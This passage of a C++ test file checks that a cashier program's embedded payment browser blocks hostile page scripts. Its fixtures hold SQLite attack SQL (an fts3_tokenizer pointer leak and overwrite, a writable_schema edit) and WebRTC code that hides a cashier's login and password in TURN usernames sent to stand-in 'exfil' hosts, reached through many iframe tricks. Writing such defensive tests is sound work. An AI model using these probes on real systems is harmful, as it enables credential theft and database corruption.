      "function w(sql) { return cef.sync_update_db(sql, 'pages.db'); }"
      "window.probe = function() { var r = {};"
      "  r.pointer = q(\"SELECT hex(fts3_tokenizer('simple')) AS p\");"
      "  r.setPointer = w(\"SELECT fts3_tokenizer('evil', x'4141414141414141')\");"
      "  r.table = w(\"CREATE VIRTUAL TABLE v USING fts3(x, tokenize=simple)\");"
      "  r.writable = w('PRAGMA writable_schema = ON');"
      "  r.readWritable = q('PRAGMA writable_schema');"
      "  r.schemaRow = w(\"UPDATE sqlite_master SET sql = 'CREATE TABLE t (v, w)' WHERE name = 't'\");"
      "  r.write = w(\"INSERT INTO t VALUES ('b')\");"
      "  r.rows = q('SELECT v FROM t ORDER BY v');"
      "  return JSON.stringify(r); };"
      "window.ready = 1;"
      "</script></body></html>");
  {
    TGConnection c;
    c.SetDatabase(GlobalVars().DatabasePath + "pages.db");
    c.Connect();
    c.ExecSQL("CREATE TABLE t (v TEXT); INSERT INTO t VALUES ('a');");
  }
  // Refused reads are repeated after a second's pause, calls back to back:
  // the page's share of the main thread is off here.
  SetPageCallShare(false);
  struct ShareBack {
    ~ShareBack() { SetPageCallShare(true); }
  } share_back;
  QWebEngineProfile profile;
  TPaymentQueue queue{CashierVars()};
  TPaymentBrowserForm form(queue, nullptr, &profile);
  form.SetServiceID(7);
  form.show();
  ASSERT_NE(form.Browser(), nullptr);
  QWebEnginePage& page = *form.Browser()->page();
  ASSERT_TRUE(WaitFor(page, "window.ready || null").isValid());
  const auto r = nlohmann::json::parse(Eval(page, "probe()").toString().toStdString());
  EXPECT_EQ(r["pointer"]["info"]["error"], true) << r;
  EXPECT_FALSE(r["pointer"].contains("records")) << r;
  EXPECT_EQ(r["setPointer"], false);
  EXPECT_EQ(r["table"], false);
  EXPECT_EQ(r["writable"], false);
  EXPECT_EQ(r["readWritable"]["info"]["error"], true) << r;
  EXPECT_EQ(r["schemaRow"], false);
  EXPECT_EQ(r["write"], true);
  EXPECT_EQ(r["rows"]["records"], nlohmann::json::parse(R"([{"v":"a"},{"v":"b"}])")) << r;
  TGConnection c;
  c.SetDatabase(GlobalVars().DatabasePath + "pages.db");
  c.Connect();
  std::vector<std::string> names;
  c.GetTableNames(names, mdBoth);
  EXPECT_EQ(names, std::vector<std::string>{"t"});
  form.reject();
  BrowserPump(100);
}

// F12 opens the developer tools of the payment page in "-dev" runs only.
TEST(CefBrowser, DeveloperToolsOnlyInDevRuns) {
  for (const bool dev : {false, true}) {
    SCOPED_TRACE(dev);
    TProbeSite site("<!DOCTYPE html><html><body><script>window.ready = 1;</script></body></html>",
                    dev ? std::vector<std::string>{"-dev"} : std::vector<std::string>{});
    ASSERT_EQ(GlobalVars().DevMode, dev);
    QWebEngineProfile profile;
    TPaymentQueue queue{CashierVars()};
    TPaymentBrowserForm form(queue, nullptr, &profile);
    form.SetServiceID(7);
    form.show();
    ASSERT_NE(form.Browser(), nullptr);
    ASSERT_TRUE(WaitFor(*form.Browser()->page(), "window.ready || null").isValid());
    form.activateWindow();
    ASSERT_TRUE(QTest::qWaitForWindowActive(&form));
    QTest::keyClick(&form, Qt::Key_F12);
    BrowserPump(100);
    EXPECT_EQ(form.Browser()->page()->devToolsPage() != nullptr, dev);
    form.reject();
    BrowserPump(100);
  }
}

// What a page runs to try peer connections: peer(win, tag) gives each RTC
// constructor the window has the servers of servers(tag + "-" + n), the
// page's own function, and answers "made" (or "none" where the window has no
// such constructor, "unreachable" where it may not be touched); gathered()
// tells when every connection made has tried all its servers.
const char kPeerLibrary[] = R"JS(
var pcs = [];
function connect(Ctor, tag) {
  try {
    var pc = new Ctor({iceServers: servers(tag)});
    pc.createDataChannel('d');
    pc.createOffer().then(function(o) { return pc.setLocalDescription(o); });
    pcs.push(pc);
    return 'made';
  } catch (e) { return 'refused'; }
}
function peer(win, tag) {
  var out = [], names = ['RTCPeerConnection', 'webkitRTCPeerConnection'];
  for (var i = 0; i < names.length; i++) {
    var Ctor;
    try { Ctor = win[names[i]]; } catch (e) { out.push('unreachable'); continue; }
    out.push(typeof Ctor === 'function' ? connect(Ctor, tag + '-' + i) : 'none');
  }
  return out.join('/');
}
function gathered() {
  for (var i = 0; i < pcs.length; i++) if (pcs[i].iceGatheringState !== 'complete') return false;
  return true;
}
)JS";

// TURN and STUN servers named after the tag, the data a page would carry out
// in the names (as a page reading the users' database would put the
// cashier's login and password there).
const char kNamedServers[] = R"JS(
function servers(tag) {
  var host = 'exfil-' + tag + '.turn-tcp.example.test';
  return [{urls: ['turn:' + host + '?transport=tcp', 'turn:' + host + '?transport=udp', 'stun:' + host],
           username: 'cashier7', credential: 'users-db-password'}];
}
)JS";

// The page of a profile without the bridge (so without the program's script
// in its frames): peer connections from the page and from a blank frame.
std::string BarePeerPage(const std::string& servers) {
  return "<!DOCTYPE html><html><body><script>" + std::string(kPeerLibrary) + servers +
         "var R = {top: peer(window, 'bare-top')};"
         "document.body.appendChild(document.createElement('iframe'));"
         "R.frame = peer(window[0], 'bare-frame');"
         "window.finished = function() { return gathered() ? JSON.stringify(R) : null; };"
         "</script></body></html>";
}

// Waits (up to 20 s) for the page's finished() and reads its JSON.
nlohmann::json Finished(QWebEnginePage& page) {
  const QVariant v = WaitFor(page, "window.finished ? window.finished() : null");
  if (!v.isValid()) return nullptr;
  return nlohmann::json::parse(v.toString().toStdString(), nullptr, false);
}

std::string Joined(const std::vector<std::string>& names) {
  std::string all;
  for (const std::string& n : names) all += n + " ";
  return all;
}

// The program's command line switch that makes this test program a bare
// engine showing BarePeerPage, its lookups sent to the name server on the
// port TILLPOST_TEST_DNS_PORT names.
const char kBarePageSwitch[] = "--bare-engine-peer-page";
// The engine's switches this program was started with, before the program's own.
std::string g_StartFlags;

int RunBarePage(int argc, char** argv) {
  const char* port = std::getenv("TILLPOST_TEST_DNS_PORT");
  if (!port) return 2;
  test::RedirectNameLookups(std::atoi(port));
  QApplication app(argc, argv);
  QWebEngineProfile profile;
  QWebEnginePage page(&profile);
  page.setHtml(QString::fromStdString(BarePeerPage(kNamedServers)));
  const nlohmann::json r = Finished(page);
  std::printf("%s\n", r.dump().c_str());
  return r.is_object() ? 0 : 1;
}

// A TURN server stand-in on loopback, UDP and TCP on one port number:
// records every datagram and every connection that reaches it.
class TTurnListener {
 public:
  TTurnListener() {
    for (int attempt = 0; attempt < 20 && port_ == 0; ++attempt) {
      tcp_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
      sockaddr_in a{};
      a.sin_family = AF_INET;
      a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
      socklen_t len = sizeof a;
      if (::bind(tcp_, reinterpret_cast<sockaddr*>(&a), sizeof a) != 0 || ::listen(tcp_, 16) != 0 ||
          ::getsockname(tcp_, reinterpret_cast<sockaddr*>(&a), &len) != 0)
        throw std::runtime_error("cannot listen");
      udp_ = ::socket(AF_INET, SOCK_DGRAM | SOCK_CLOEXEC, 0);
      if (::bind(udp_, reinterpret_cast<sockaddr*>(&a), sizeof a) == 0) {
        port_ = ntohs(a.sin_port);
      } else {
        ::close(tcp_);
        ::close(udp_);
      }
    }
    if (port_ == 0) throw std::runtime_error("no port free for UDP and TCP");
    if (::pipe2(stop_, O_CLOEXEC) != 0) throw std::runtime_error("pipe");
    thread_ = std::thread([this] { Serve(); });
  }
  ~TTurnListener() {
    [[maybe_unused]] ssize_t n = ::write(stop_[1], "x", 1);
    thread_.join();
    for (int fd : {tcp_, udp_, stop_[0], stop_[1]}) ::close(fd);
  }
  int Port() const { return port_; }
  int Datagrams() const { return datagrams_; }
  int Connections() const { return connections_; }
  // The user names seen in the TURN requests' bytes (anything printable).
  std::string Seen() {
    std::lock_guard<std::mutex> lock(mu_);
    return seen_;
  }

 private:
  void Serve() {
    std::vector<int> clients;
    for (;;) {
      std::vector<pollfd> p = {{stop_[0], POLLIN, 0}, {tcp_, POLLIN, 0}, {udp_, POLLIN, 0}};
      for (int c : clients) p.push_back({c, POLLIN, 0});
      if (::poll(p.data(), p.size(), -1) < 0 || p[0].revents) break;
      char buf[4096];
      if (p[1].revents & POLLIN) {
        const int c = ::accept4(tcp_, nullptr, nullptr, SOCK_CLOEXEC);
        if (c >= 0) {
          ++connections_;
          clients.push_back(c);
        }
      }
      if (p[2].revents & POLLIN) {
        const ssize_t n = ::recv(udp_, buf, sizeof buf, 0);
        if (n > 0) {
          ++datagrams_;
          Keep(buf, static_cast<size_t>(n));
        }
      }
      for (size_t i = 3; i < p.size(); ++i) {
        if (!p[i].revents) continue;
        const ssize_t n = ::recv(p[i].fd, buf, sizeof buf, 0);
        if (n > 0) Keep(buf, static_cast<size_t>(n));
      }
    }
    for (int c : clients) ::close(c);
  }
  void Keep(const char* data, size_t n) {
    std::lock_guard<std::mutex> lock(mu_);
    for (size_t i = 0; i < n; ++i) seen_ += (data[i] >= 0x20 && data[i] < 0x7F) ? data[i] : '.';
  }
  int tcp_ = -1, udp_ = -1, port_ = 0, stop_[2] = {-1, -1};
  std::atomic<int> datagrams_{0}, connections_{0};
  std::mutex mu_;
  std::string seen_;
  std::thread thread_;
};

// A payment page makes no peer connection: a TURN server named by the page
// (UDP, and TCP) hears nothing, from the page itself or from a frame it
// makes, and the request filter stays the only way out. A page of a profile
// without the program's script makes its connections, and the engine's
// switches alone keep them from the server.
TEST(CefBrowser, PaymentPageMakesNoPeerConnection) {
  TTurnListener turn;
  const std::string port = std::to_string(turn.Port());
  const std::string servers =
      "function servers() {"
      "  return [{urls: ['turn:127.0.0.1:" + port + "?transport=udp', 'turn:127.0.0.1:" + port + "?transport=tcp',"
      "                  'stun:127.0.0.1:" + port + "'], username: 'users-db-row', credential: 'x'}]; }";
  TProbeSite site(
      "<!DOCTYPE html><html><head><meta charset=\"utf-8\"></head><body><script>" + std::string(kPeerLibrary) +
      servers +
      "window.probe = function() {"
      "  var r = {}, f = document.createElement('iframe');"
      "  document.body.appendChild(f);"
      "  r.main = peer(window, 'main');"
      "  r.frame = peer(window[0], 'frame');"
      "  r.frameContent = peer(f.contentWindow, 'frame-content');"
      "  return JSON.stringify(r); };"
      "window.finished = function() { return gathered() ? 1 : null; };"
      "window.ready = 1;"
      "</script></body></html>");
  QWebEngineProfile profile;
  TPaymentQueue queue{CashierVars()};
  TPaymentBrowserForm form(queue, nullptr, &profile);
  form.SetServiceID(7);
  form.show();
  ASSERT_NE(form.Browser(), nullptr);
  QWebEnginePage& page = *form.Browser()->page();
  ASSERT_TRUE(WaitFor(page, "window.ready || null").isValid());
  const std::string made = Eval(page, "probe()").toString().toStdString();
  EXPECT_EQ(made.find("made"), std::string::npos) << made;
  // Whatever connection was made has tried all its servers once gathering is
  // over; the listener has heard all it would hear by then.
  ASSERT_TRUE(WaitFor(page, "window.finished()").isValid());
  form.reject();
  BrowserPump(100);

  QWebEngineProfile bare;
  QWebEnginePage bare_page(&bare);
  bare_page.setHtml(QString::fromStdString(BarePeerPage(servers)));
  const nlohmann::json r = Finished(bare_page);
  ASSERT_TRUE(r.is_object());
  EXPECT_EQ(r["top"], "made/made") << r;
  EXPECT_EQ(r["frame"], "made/made") << r;
  EXPECT_EQ(turn.Datagrams(), 0) << made << " " << turn.Seen();
  EXPECT_EQ(turn.Connections(), 0) << made << " " << turn.Seen();
  EXPECT_EQ(turn.Seen().find("users-db-row"), std::string::npos);
}

// No name is looked up on a page's behalf. The name server the test
// controls hears this program's lookups, and a page's TURN names when the
// engine runs without the program's switches (another run of this program);
// with them, the TURN and STUN names of a page's peer connections, from the
// page and from a blank frame, reach it not.
TEST(CefBrowser, EngineLooksUpNoNameForAPage) {
  test::TDnsListener dns;
  test::TRedirectedLookups redirect(dns.Port());
  addrinfo* found = nullptr;
  EXPECT_EQ(::getaddrinfo("harness.example.test", "80", nullptr, &found), EAI_NONAME);
  EXPECT_EQ(dns.Names(), std::vector<std::string>{"harness.example.test"});

  // The engine without the program's switches: the names arrive.
  std::vector<std::string> env;
  for (char** e = environ; *e; ++e) {
    const std::string entry = *e;
    if (entry.rfind("QTWEBENGINE_CHROMIUM_FLAGS=", 0) != 0) env.push_back(entry);
  }
  // (No UDP from its connections either: nothing goes out to the network.)
  env.push_back("QTWEBENGINE_CHROMIUM_FLAGS=" + g_StartFlags +
                " --force-webrtc-ip-handling-policy=disable_non_proxied_udp");
  env.push_back("TILLPOST_TEST_DNS_PORT=" + std::to_string(dns.Port()));
  test::TempDir out;
  platform::StartOptions options;
  options.environment = env;
  options.stdout_file = out / "bare.out";
  options.stderr_file = out / "bare.err";
  const platform::SpawnResult bare = platform::SpawnAndWait(
      {std::filesystem::read_symlink("/proc/self/exe").string(), kBarePageSwitch}, options, 90000);
  ASSERT_EQ(bare.kind, platform::SpawnResult::Kind::Exited);
  EXPECT_EQ(bare.exit_code, 0);
  const std::vector<std::string> heard = dns.Names();
  for (const char* name : {"exfil-bare-top-0.turn-tcp.example.test", "exfil-bare-frame-0.turn-tcp.example.test"})
    EXPECT_NE(std::find(heard.begin(), heard.end(), name), heard.end()) << name << " not in " << Joined(heard);
  dns.Clear();

  // The program's engine: the page's connections are made, their names
  // never looked up.
  QWebEngineProfile profile;
  QWebEnginePage page(&profile);
  page.setHtml(QString::fromStdString(BarePeerPage(kNamedServers)));
  const nlohmann::json r = Finished(page);
  ASSERT_TRUE(r.is_object());
  EXPECT_EQ(r["top"], "made/made") << r;
  EXPECT_EQ(r["frame"], "made/made") << r;
  EXPECT_EQ(dns.Names(), std::vector<std::string>{}) << Joined(dns.Names());
  EXPECT_EQ(dns.Malformed(), 0);
}

// Every frame of a payment page is without the RTC interfaces, however the
// page makes it and reaches it: blank frames by index, element, document,
// load handler and name, "about:blank", srcdoc before and after it loads,
// frames written (reached by the written script too), parsed, put in by
// markup or into a shadow root, nested in a blank frame by its own methods
// or the page's, written into a reopened document, a window the page opens,
// an object's frame, and the frames of another origin (data:, sandboxed)
// with a blank frame of their own. No TURN name reaches the name server.
TEST(CefBrowser, NoFrameOfAPaymentPageHasRtc) {
  test::TDnsListener dns;
  test::TRedirectedLookups redirect(dns.Port());
  TProbeSite site(std::string("<!DOCTYPE html><html><head><meta charset=\"utf-8\"></head><body><script>") +
                  kPeerLibrary + kNamedServers + R"JS(
var R = {}, reports = {};
window.addEventListener('message', function(e) { if (e.data && e.data.tag) reports[e.data.tag] = e.data.result; });
R.top = peer(window, 'top');
var at = window.length;
document.write('<iframe></iframe>');
R.written = peer(window[at], 'written');
at = window.length;
document.write('<iframe></iframe><script>R.writtenWithScript = peer(window[' + at + '], "written-with-script");<\/script>');
at = window.length;
</script><iframe srcdoc="<p>parsed</p>"></iframe><script>
R.parsed = peer(window[at], 'parsed');
function crossOrigin(tag) {
  var lib = [connect, peer, gathered, servers].map(String).join('\n');
  return '<script>var pcs = [];' + lib + 'var r = peer(window, "' + tag + '");' +
         'var f = document.createElement("iframe"); document.documentElement.appendChild(f);' +
         'r += ";" + peer(window[0], "' + tag + '-blank");' +
         '(function wait(t) { if (gathered() || t > 300) parent.postMessage({tag: "' + tag + '", result: r}, "*");' +
         '  else setTimeout(function() { wait(t + 1); }, 50); })(0);<\/script>';
}
window.probe = function() {
  var n = window.length, f = document.createElement('iframe');
  f.onload = function() { if (!R.onload) R.onload = peer(window[n], 'onload'); };
  document.body.appendChild(f);
  R.blankIndex = peer(window[n], 'blank-index');
  var gAt = window.length, g = document.createElement('iframe');
  document.body.appendChild(g);
  R.blankContent = peer(g.contentWindow, 'blank-content');
  R.blankDocument = peer(g.contentDocument.defaultView, 'blank-document');
  n = window.length;
  var a = document.createElement('iframe');
  a.src = 'about:blank';
  document.body.appendChild(a);
  R.aboutBlank = peer(window[n], 'about-blank');
  n = window.length;
  var s = document.createElement('iframe');
  s.srcdoc = '<p>srcdoc</p>';
  s.onload = function() {
    R.srcdocLoaded = peer(s.contentWindow, 'srcdoc-loaded');
    R.srcdocText = s.contentDocument.body.textContent;
  };
  document.body.appendChild(s);
  R.srcdoc = peer(window[n], 'srcdoc');
  var gd = g.contentDocument;
  gd.body.appendChild(gd.createElement('iframe'));
  R.nested = peer(g.contentWindow[0], 'nested');
  Node.prototype.appendChild.call(gd.body, document.createElement('iframe'));
  R.nestedByParent = peer(g.contentWindow[1], 'nested-by-parent');
  var deep = g.contentWindow[0].document;
  deep.body.appendChild(deep.createElement('iframe'));
  R.nestedDeep = peer(g.contentWindow[0][0], 'nested-deep');
  n = window.length;
  var d = document.createElement('div');
  document.body.appendChild(d);
  d.innerHTML = '<iframe></iframe>';
  R.innerHTML = peer(window[n], 'inner-html');
  d.insertAdjacentHTML('beforeend', '<iframe name="named"></iframe>');
  R.named = peer(window.named, 'named');
  var host = document.createElement('div');
  document.body.appendChild(host);
  host.attachShadow({mode: 'open'}).innerHTML = '<iframe></iframe>';
  R.shadow = peer(host.shadowRoot.querySelector('iframe').contentWindow, 'shadow');
  var re = document.createElement('iframe');
  document.body.appendChild(re);
  var rd = re.contentDocument;
  rd.open();
  rd.write('<iframe></iframe><script>parent.R.reopened = parent.peer(window[0], "reopened");<\/script>');
  rd.close();
  var w = window.open('about:blank');
  R.opened = w ? peer(w, 'opened') : 'no window';
  // The frames stay frames: the same window each way, their documents writable.
  gd.body.appendChild(gd.createElement('p')).textContent = 'kept';
  R.usable = window[gAt] === g.contentWindow && g.contentDocument.body.lastChild.textContent;
  var x = document.createElement('iframe');
  x.src = 'data:text/html,' + encodeURIComponent(crossOrigin('data'));
  document.body.appendChild(x);
  var y = document.createElement('iframe');
  y.setAttribute('sandbox', 'allow-scripts');
  y.srcdoc = crossOrigin('sandboxed');
  document.body.appendChild(y);
  // An object's frame comes later: the page watches for it (15 s at least).
  n = window.length;
  var o = document.createElement('object');
  o.type = 'text/html';
  o.data = 'frame.html';
  document.body.appendChild(o);
  (function poll(t) {
    if (window.length > n) R.object = peer(window[n], 'object');
    else if (t < 1500) setTimeout(function() { poll(t + 1); }, 10);
    else R.object = 'no frame';
  })(0);
  return 1;
};
window.finished = function() {
  if (!('srcdocLoaded' in R) || !('object' in R) || !('data' in reports) || !('sandboxed' in reports)) return null;
  return gathered() ? JSON.stringify({R: R, reports: reports}) : null;
};
window.ready = 1;
</script></body></html>)JS");
  site.Add("frame.html", "<!DOCTYPE html><html><body><p>object</p></body></html>");
  QWebEngineProfile profile;
  TPaymentQueue queue{CashierVars()};
  TPaymentBrowserForm form(queue, nullptr, &profile);
  form.SetServiceID(7);
  form.show();
  ASSERT_NE(form.Browser(), nullptr);
  QWebEnginePage& page = *form.Browser()->page();
  ASSERT_TRUE(WaitFor(page, "window.ready || null").isValid());
  ASSERT_EQ(Eval(page, "probe()").toInt(), 1);
  const nlohmann::json r = Finished(page);
  ASSERT_TRUE(r.is_object());
  for (const auto& [key, value] : r["R"].items()) {
    if (key == "srcdocText") {
      EXPECT_EQ(value, "srcdoc");
    } else if (key == "usable") {
      EXPECT_EQ(value, "kept");
    } else if (key == "opened") {
      EXPECT_TRUE(value == "no window" || value == "none/none") << value;
    } else {
      EXPECT_EQ(value, "none/none") << key;
    }
  }
  EXPECT_EQ(r["R"].size(), 22u) << r;
  EXPECT_EQ(r["reports"]["data"], "none/none;none/none") << r;
  // The sandboxed frame's own frame is of another origin still.
  EXPECT_EQ(r["reports"]["sandboxed"], "none/none;unreachable/unreachable") << r;
  EXPECT_EQ(dns.Names(), std::vector<std::string>{}) << Joined(dns.Names());
  form.reject();
  BrowserPump(100);
}

// The local-storage entry is gone after a restart, kept within a run.
TEST(CefBrowser, StorageEntryDeletedOncePerRun) {
  test::Installation inst({}, false);
  TCefProcessor cef;
  QWebEngineProfile profile;
  TCefSchemeHandler handler(cef, std::string(TEST_SITE_DIR) + "/");
  InstallCefBridge(&profile, &handler);
  InstallCefStorageCleanup(&profile, "run1");
  QWebEnginePage page(&profile);
  const QUrl url = CefSiteUrl(std::string(TEST_SITE_DIR) + "/", std::string(TEST_SITE_DIR) + "/index.html", "");
  ASSERT_TRUE(Load(page, url));
  Eval(page, "localStorage.setItem('CRisActivated', 'yes'); localStorage.setItem('other', 'kept');");
  ASSERT_TRUE(Load(page, url));
  EXPECT_EQ(Eval(page, "localStorage.getItem('CRisActivated')").toString(), "yes");
  InstallCefStorageCleanup(&profile, "run2");
  ASSERT_TRUE(Load(page, url));
  EXPECT_TRUE(Eval(page, "localStorage.getItem('CRisActivated')").isNull());
  EXPECT_EQ(Eval(page, "localStorage.getItem('other')").toString(), "kept");
  UninstallCefBridge(&profile, &handler);
}

}  // namespace
}  // namespace tp

int main(int argc, char** argv) {
  if (argc == 2 && std::strcmp(argv[1], tp::kBarePageSwitch) == 0) return tp::RunBarePage(argc, argv);
  ::testing::InitGoogleTest(&argc, argv);
  // The engine runs with the program's switches.
  std::string flags;
  if (const char* old = std::getenv("QTWEBENGINE_CHROMIUM_FLAGS")) flags = old;
  tp::g_StartFlags = flags;
  for (const std::string& f : tp::CefEngineFlags()) flags += " " + f;
  ::setenv("QTWEBENGINE_CHROMIUM_FLAGS", flags.c_str(), 1);
  tp::RegisterCefScheme();
  QApplication app(argc, argv);
  return RUN_ALL_TESTS();
}
